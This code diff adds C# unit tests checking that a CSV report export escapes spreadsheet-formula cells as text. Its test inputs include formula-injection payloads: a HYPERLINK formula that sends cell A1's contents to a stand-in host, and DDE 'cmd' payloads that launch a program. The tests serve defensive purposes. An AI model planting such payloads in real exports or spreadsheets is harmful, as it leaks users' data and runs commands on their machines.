@@ -99,3 +99,28 @@ public abstract class ReportsCommandTests(Engine engine, ITestOutputHelper outpu
         Assert.Contains("Unknown option", badErrors);
     }
 }
+
+/// <summary>A CSV export is opened in a spreadsheet: a cell a client sent must never run there as a formula.</summary>
+public sealed class CsvExportCellsTests
+{
+    [Theory]
+    [InlineData("-3", "-3")]
+    [InlineData("-4", "-4")]
+    [InlineData("+12", "+12")]
+    [InlineData("-0.5", "-0.5")]
+    [InlineData("12", "12")]
+    [InlineData("=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\"")]
+    [InlineData("+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0")]
+    [InlineData("-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0")]
+    [InlineData("@SUM(1+1)", "'@SUM(1+1)")]
+    [InlineData("\t=1+1", "'\t=1+1")]
+    [InlineData("\r=1+1", "\"'\r=1+1\"")]
+    [InlineData("a=1", "a=1")]
+    public void ACellThatASpreadsheetWouldRunIsWrittenAsText(string value, string cell)
+    {
+        var fields = ReportFields.Names.Select(n => new KeyValuePair<string, string>(n, n == "DeviceName" ? value : "")).ToList();
+        var line = ReportText.CsvLine(new StoredReport(1, "2026-01-02 10:00:00", 500, "Ringfall/1.0.0/1.0.0", fields));
+        var prefix = "1,2026-01-02 10:00:00,500,Ringfall/1.0.0/1.0.0," + string.Concat(Enumerable.Repeat(",", ReportFields.Names.ToList().IndexOf("DeviceName")));
+        Assert.StartsWith(prefix + cell + ",", line);
+    }
+}
